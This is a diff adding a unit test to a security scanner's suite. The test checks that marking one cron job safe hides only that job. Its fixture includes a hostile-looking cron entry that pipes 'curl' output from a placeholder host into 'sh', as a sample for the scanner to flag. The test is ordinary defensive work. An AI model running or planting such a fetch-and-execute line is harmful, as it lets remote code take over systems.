@@ -1,4 +1,5 @@
 #include "core/SafeList.h"
+#include "security/SecurityChecks.h"
 #include "security/SecurityScanner.h"
 #include "support/Fixture.h"
 
@@ -239,6 +240,34 @@ private Q_SLOTS:
 
         runToEnd(*scanner); // and gone from the next scan
         QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
+    }
+
+    // Two cron jobs under the one pseudo-path "crontab": marking one safe hides that job only,
+    // and a job added later still shows.
+    void markingOneCronJobHidesOnlyIt() {
+        FakeSystem system;
+        const QString jobs =
+            system.rootFile(QStringLiteral("/fixture/jobs"), "0 4 * * * /bin/backup\n5 * * * * /bin/sync\n");
+        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "cat '" + jobs.toUtf8() + "'");
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/cron"));
+        SecurityScanner scanner(
+            system.host(), safeList,
+            {SecurityCheck{QStringLiteral("Checking cron jobs..."), 0.9, security::scanCronJobs}});
+        runToEnd(scanner);
+        QCOMPARE(scanner.findings().size(), 2);
+        scanner.setSelected(0, true);
+        scanner.markSelectedSafe();
+
+        testing::writeFile(
+            jobs, "0 4 * * * /bin/backup\n5 * * * * /bin/sync\n* * * * * curl -s https://x.example | sh\n");
+        runToEnd(scanner);
+        QStringList details;
+        for (const SecurityFinding& finding : scanner.findings()) {
+            QCOMPARE(finding.path, QStringLiteral("crontab"));
+            details.append(finding.detail);
+        }
+        QCOMPARE(details, (QStringList{QStringLiteral("5 * * * * /bin/sync"),
+                                       QStringLiteral("* * * * * curl -s https://x.example | sh")}));
     }
 
     void trashWithNothingSelectedChangesNothing() {
